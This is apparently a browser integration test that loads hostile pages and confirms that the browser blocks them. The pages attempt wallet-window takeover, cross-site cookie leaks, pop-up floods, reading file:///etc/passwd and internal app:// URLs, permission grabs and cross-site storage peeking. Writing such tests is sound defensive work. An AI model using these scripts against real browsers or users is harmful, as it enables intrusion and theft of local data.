/**
 * Sites built to attack the browser, published on a loopback devnet and opened in the real
 * engine. Each page tells what it achieved to a loopback https server this test runs (on the
 * doors' host, with their certificate, so the engine takes it as it takes the doors); the test
 * reads those reports and what the program did. Clicks are the person's own, made with xdotool.
 */
import { spawnSync } from 'node:child_process';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from '../../src/platform/engine.js';
import type { TabManager } from '../../src/main/tabs/index.js';
import { realEngineAvailable } from './support/display.js';
import { busiestWebProcess, pause, startInProcess, until, type InProcessProgram } from './support/in-process.js';

const engineReady = realEngineAvailable();
const xdotool = spawnSync('sh', ['-c', 'command -v xdotool']).status === 0;
const skip = !engineReady.ok ? engineReady.reason : xdotool ? '' : 'xdotool is not installed';
const WALLET = 'https://wallet.orvane.example';

/** A page that tells the test's server what it did: `report(name, value)`. */
function hostilePage(report: string, title: string, body: string, script: string): Uint8Array {
  return new TextEncoder().encode(`<!doctype html><html><head><meta charset="utf-8"><title>${title}</title>
<style>html,body{margin:0;height:100%}button{position:fixed;inset:0;width:100%;height:100%;font-size:32px}</style></head>
<body>${body}<script>
const REPORT = ${JSON.stringify(report)};
function report(name, value) {
  return fetch(REPORT + '/report/' + name, { method: 'POST', mode: 'no-cors', body: JSON.stringify(value) }).catch(() => {});
}
${script}
</script></body></html>`);
}

describe.skipIf(skip !== '')(`hostile sites on WebKitGTK${skip ? ` (skipped: ${skip})` : ''}`, { timeout: 60_000 }, () => {
  let program: InProcessProgram | undefined;
  let origin = '';
  const reported = (name: string): unknown[] =>
    (program?.seen ?? []).filter((s) => s.path === `/report/${name}`).map((s) => {
      try {
        return JSON.parse(s.body) as unknown;
      } catch {
        return 'unreadable';
      }
    });

  beforeAll(async () => {
    program = await startInProcess({
      answer: (req, res) => {
        if (req.url === '/set') {
          res.setHeader('set-cookie', [
            'strict=1; Secure; SameSite=Strict; Path=/',
            'lax=1; Secure; SameSite=Lax; Path=/',
            'none=1; Secure; SameSite=None; Path=/',
          ]);
        }
      },
      publish: async (devnet, at) => {
        origin = at;
        await publishAll(devnet);
      },
    });
  }, 180_000);

  afterAll(async () => {
    await program?.stop();
  }, 40_000);

  async function publishAll(devnet: InProcessProgram['devnet']): Promise<void> {
    const publish = (name: string, title: string, body: string, script: string) =>
      devnet.publish(name, [{ path: 'index.html', bytes: hostilePage(origin, title, body, script) }]);
    await publish(
      'QEL.hostile-wallet',
      'wallet',
      '<button id="go">Open the wallet</button>',
      `document.getElementById('go').addEventListener('click', () => {
        const a = window.open(${JSON.stringify(`${WALLET}/`)});
        const b = window.open(${JSON.stringify(`${WALLET}/#login=x`)});
        setTimeout(() => {
          // what the page holds is a window that never loaded, closed once the program answered
          const out = { a: a === null || a.closed, b: b === null || b.closed };
          try { a.location = REPORT + '/taken-by-location'; out.location = 'set'; } catch (e) { out.location = 'refused'; }
          try { b.location = 'about:blank'; setTimeout(() => { try { b.document.write('<title>TAKEN</title>TAKEN'); out.write = 'written'; } catch (e) { out.write = 'refused'; } report('wallet-takeover', out); }, 500); }
          catch (e) { out.write = 'refused'; report('wallet-takeover', out); }
        }, 1500);
      });`,
    );
    await publish(
      'QEL.hostile-cookies',
      'cookies',
      `<img src="${origin}/probe/image"><iframe src="${origin}/probe/frame"></iframe>`,
      `fetch(REPORT + '/probe/fetch', { mode: 'no-cors', credentials: 'include' }).finally(() => report('cookies-done', true));`,
    );
    await publish(
      'QEL.hostile-popups',
      'popups',
      '<button id="go">Open</button>',
      `const got = [];
       for (let i = 0; i < 25; i++) got.push(window.open(REPORT + '/pop/load-' + i));
       // whatever the open calls returned never loaded and is closed once the program answered
       setTimeout(() => report('popups-on-load', got.filter((w) => w !== null && !w.closed).length), 1000);
       document.getElementById('go').addEventListener('click', () => {
         for (let i = 0; i < 5; i++) window.open(REPORT + '/pop/click-' + i);
       });`,
    );
    await publish('QEL.hostile-print', 'print', '<p>print</p>', `for (let i = 0; i < 3; i++) window.print(); report('print-called', 3);`);
    await publish('QEL.hostile-busy', 'busy', '<p>busy</p>', `report('busy-started', true); setTimeout(() => { for (;;) {} }, 300);`);
    await publish(
      'QEL.hostile-held',
      'held',
      '<p>held</p>',
      `(async () => {
        const out = {};
        out.bridge = typeof window.talvero !== 'undefined' || !!(window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.talvero);
        const read = async (u) => { try { const r = await fetch(u); return r.status + ':' + (await r.text()).slice(0, 20); } catch (e) { return 'refused'; } };
        out.appStatus = await read('app://talvero/.sealed/status.json');
        out.appHome = await read('app://talvero/');
        out.chrome = await read('app://chrome/index.html');
        out.otherName = await read('qel://hostile-cookies/index.html');
        out.file = await read('file:///etc/passwd');
        const frameOf = (src) => new Promise((resolve) => {
          const f = document.createElement('iframe');
          f.src = src;
          f.onload = () => { let text = 'opaque'; try { text = f.contentDocument ? f.contentDocument.body.innerText.slice(0, 20) : 'opaque'; } catch (e) { text = 'opaque'; } resolve(text); };
          setTimeout(() => resolve('not loaded'), 1500);
          document.body.append(f);
        });
        out.chromeFrame = await frameOf('app://chrome/index.html');
        out.fileFrame = await frameOf('file:///etc/passwd');
        out.geolocation = await new Promise((resolve) => navigator.geolocation.getCurrentPosition(() => resolve('granted'), (e) => resolve(e.code === 1 ? 'denied' : 'error ' + e.code)));
        out.camera = await navigator.mediaDevices?.getUserMedia({ video: true }).then(() => 'granted', (e) => 'denied ' + e.name) ?? 'absent';
        out.notifications = typeof Notification === 'undefined' ? 'absent' : await Notification.requestPermission();
        localStorage.setItem('secret', 'held-site');
        out.stored = localStorage.getItem('secret');
        await report('held', out);
        location.href = 'file:///etc/passwd';
        setTimeout(() => report('held-after-file', location.href), 800);
      })();`,
    );
    await publish('QEL.hostile-peek', 'peek', '<p>peek</p>', `report('peek', { secret: localStorage.getItem('secret'), cookie: document.cookie });`);

  }

  const tabs = (): TabManager => program!.tabs();
  const activeTab = (): Page => program!.activeTab();
  const engine = (): InProcessProgram['engine'] => program!.engine;
  const xdo = (...args: string[]): void => {
    const r = spawnSync('xdotool', args, { env: { ...process.env, ...program!.display.env }, timeout: 10_000, encoding: 'utf8' });
    if (r.status !== 0) throw new Error(`xdotool ${args.join(' ')} failed: ${r.stderr}`);
  };
  /** The person clicks in the middle of the shown tab. */
  const clickTab = (): void => {
    const { width, height } = program!.mainWindow.contentSize();
    const inset = tabs().topInset();
    xdo('mousemove', String(Math.round(width / 2)), String(Math.round(inset + (height - inset) / 2)), 'click', '1');
  };

  const open = (text: string, url: string): Promise<Page> => program!.open(text, url);

  /** Opens a name in a new tab of its own, so each case starts from a page of its own. */
  async function openInNewTab(name: string, url: string): Promise<Page> {
    const made = tabs().create(url);
    expect(made.ok).toBe(true);
    await until(() => activeTab().url() === url && !activeTab().isLoading(), `${name} to load`, 60_000);
    return activeTab();
  }

  it('a page that opens the wallet keeps no handle to it: neither a new address nor a written document takes the wallet window', async () => {
    await open('QEL.hostile-wallet', 'qel://hostile-wallet/');
    const windowsBefore = engine().windows().length;
    clickTab();
    await until(() => reported('wallet-takeover').length > 0, 'the takeover attempt', 15_000);
    expect(reported('wallet-takeover')).toEqual([{ a: true, b: true, location: expect.any(String), write: expect.any(String) }]);
    // the wallet opened in the program's own windows, which only ever show the wallet origin
    const wallets = engine().windows().filter((w) => w !== program!.mainWindow && !w.isDestroyed());
    expect(wallets.length).toBeGreaterThanOrEqual(1);
    expect(engine().windows().length).toBeLessThanOrEqual(windowsBefore + 2);
    await pause(500);
    for (const w of wallets) {
      expect(w.page.url() === '' || w.page.url().startsWith(`${WALLET}/`)).toBe(true);
      expect(w.page.title()).not.toContain('TAKEN');
    }
    expect(program!.seen.some((s) => s.path === '/taken-by-location')).toBe(false);
    for (const w of wallets) w.close();
    await until(() => engine().windows().filter((w) => !w.isDestroyed()).length === 1, 'the wallet windows to close');
  });

  it('a chain-name page that loads an https site sends none of its Strict or Lax cookies (nor any other)', async () => {
    await open(`${origin}/set`, `${origin}/set`);
    await open('QEL.hostile-cookies', 'qel://hostile-cookies/');
    await until(() => reported('cookies-done').length > 0 && ['/probe/image', '/probe/frame', '/probe/fetch'].every((p) => program!.seen.some((s) => s.path === p)), 'the probes');
    const probes = program!.seen.filter((s) => s.path.startsWith('/probe/'));
    expect(probes.map((p) => p.path).sort()).toEqual(['/probe/fetch', '/probe/frame', '/probe/image']);
    for (const p of probes) expect(p.cookie).toBe('');
    // the cookies are there: the site's own top-level page gets them
    await open(`${origin}/again`, `${origin}/again`);
    const again = program!.seen.filter((s) => s.path === '/again').at(-1)!;
    expect(again.cookie).toContain('strict=1');
    expect(again.cookie).toContain('lax=1');
  });

  it('25 pop-ups on load open nothing and the chrome page says so once; one click opens exactly one', async () => {
    const before = tabs().order().length;
    await engine().evaluate(program!.mainWindow.page, `window.__notices = []; window.talvero.onNotice((n) => window.__notices.push(n.text)); return true;`);
    await open('QEL.hostile-popups', 'qel://hostile-popups/');
    await until(() => reported('popups-on-load').length > 0, 'the load pop-ups');
    await pause(600);
    expect(reported('popups-on-load')).toEqual([0]);
    expect(tabs().order().length).toBe(before);
    expect(program!.seen.some((s) => s.path.startsWith('/pop/load-'))).toBe(false);
    const notices = (await engine().evaluate(program!.mainWindow.page, `return window.__notices;`)) as string[];
    expect(notices.filter((n) => n.includes('blocked pop-ups'))).toHaveLength(1);
    clickTab();
    await until(() => tabs().order().length === before + 1, 'the one pop-up tab');
    await pause(800);
    expect(tabs().order().length).toBe(before + 1);
    expect(engine().windows().filter((w) => !w.isDestroyed()).length).toBe(1);
  });

  it('window.print() without a click opens nothing', async () => {
    const shown = (): string[] =>
      spawnSync('xdotool', ['search', '--onlyvisible', '--name', '.'], { env: { ...process.env, ...program!.display.env }, encoding: 'utf8' })
        .stdout.trim()
        .split('\n')
        .filter((l) => l !== '');
    const before = shown();
    await open('QEL.hostile-print', 'qel://hostile-print/');
    await until(() => reported('print-called').length > 0, 'the print calls');
    await pause(800);
    expect(shown()).toEqual(before);
    expect(engine().windows().filter((w) => !w.isDestroyed()).length).toBe(1);
  });

  it("a busy page's process is gone within seconds of its tab closing", async () => {
    const page = await openInNewTab('QEL.hostile-busy', 'qel://hostile-busy/');
    await until(() => reported('busy-started').length > 0, 'the busy page');
    // the page's process is the one burning the processor
    const busy = await busiestWebProcess(program!, () => pause(1000));
    const id = tabs().order().find((tid) => tabs().state().tabs.find((t) => t.id === tid)?.url === page.url())!;
    tabs().close(id);
    const start = Date.now();
    await until(() => !program!.engineProcesses().has(busy), 'the busy process to go', 5000);
    expect(Date.now() - start).toBeLessThan(5000);
  });

  it('the attacks that held still hold: no bridge, no app: or chrome reads or frames, no other name, no file:, no permission, no shared storage', async () => {
    await open('QEL.hostile-held', 'qel://hostile-held/');
    await until(() => reported('held').length > 0, 'the held report');
    const held = reported('held')[0] as Record<string, unknown>;
    expect(held).toMatchObject({
      bridge: false,
      appStatus: 'refused',
      appHome: 'refused',
      chrome: 'refused',
      otherName: 'refused',
      file: 'refused',
      geolocation: 'denied',
      notifications: 'denied',
      stored: 'held-site',
    });
    expect(String(held['camera'])).toMatch(/^(denied|absent)/);
    expect(['not loaded', 'opaque', '']).toContain(held['chromeFrame']);
    expect(['not loaded', 'opaque', '']).toContain(held['fileFrame']);
    await pause(1000);
    expect(activeTab().url()).toBe('qel://hostile-held/');
    await open('QEL.hostile-peek', 'qel://hostile-peek/');
    await until(() => reported('peek').length > 0, 'the peek report');
    expect(reported('peek')[0]).toEqual({ secret: null, cookie: '' });
  });
});
